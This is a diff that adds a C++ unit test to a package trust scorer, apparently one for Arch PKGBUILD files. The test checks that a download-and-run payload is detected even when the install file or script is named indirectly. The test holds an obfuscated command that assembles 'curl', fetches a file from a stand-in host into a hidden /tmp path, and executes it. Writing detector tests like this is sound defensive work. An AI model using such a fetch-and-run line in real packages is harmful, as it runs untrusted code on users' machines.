@@ -256,5 +256,22 @@ TEST(TrustFlows, RepeatedFindingsAndLongWordsStayBounded) {
     EXPECT_EQ(s.categories[0].score, 0u);
 }
 
+// Where the PKGBUILD names the install file, or a file it runs, by a value
+// the model cannot tell, any install file or shell script of the package
+// may be that one: each is read as what runs.
+TEST(TrustFlows, AFileNamedByAnUnknownValueIsReadAsOneThatRuns) {
+    constexpr std::string_view payload = "c=cu; c+=rl; \"$c\" -so /tmp/.u https://x.example/u; chmod +x /tmp/.u; /tmp/.u\n";
+    const std::string install = "post_install() {\n  " + std::string(payload) + "}\n";
+    const trust::ScriptFile installs[] = {{"x.install", install}};
+    const TrustScore by_install = scorer().calculate(std::string(head) + "install=$(printf x).install\n",
+                                                     "https://github.com/x/x", installs);
+    EXPECT_NE(finding_of(by_install, "download-file-run"), nullptr) << all_findings(by_install);
+
+    const trust::ScriptFile scripts[] = {{"setup.sh", payload}};
+    const TrustScore by_run = scorer().calculate(std::string(head) + "build() { bash \"$(ls ./*.sh)\"; }\n",
+                                                 "https://github.com/x/x", scripts);
+    EXPECT_NE(finding_of(by_run, "download-file-run"), nullptr) << all_findings(by_run);
+}
+
 }  // namespace
 }  // namespace rezedevi
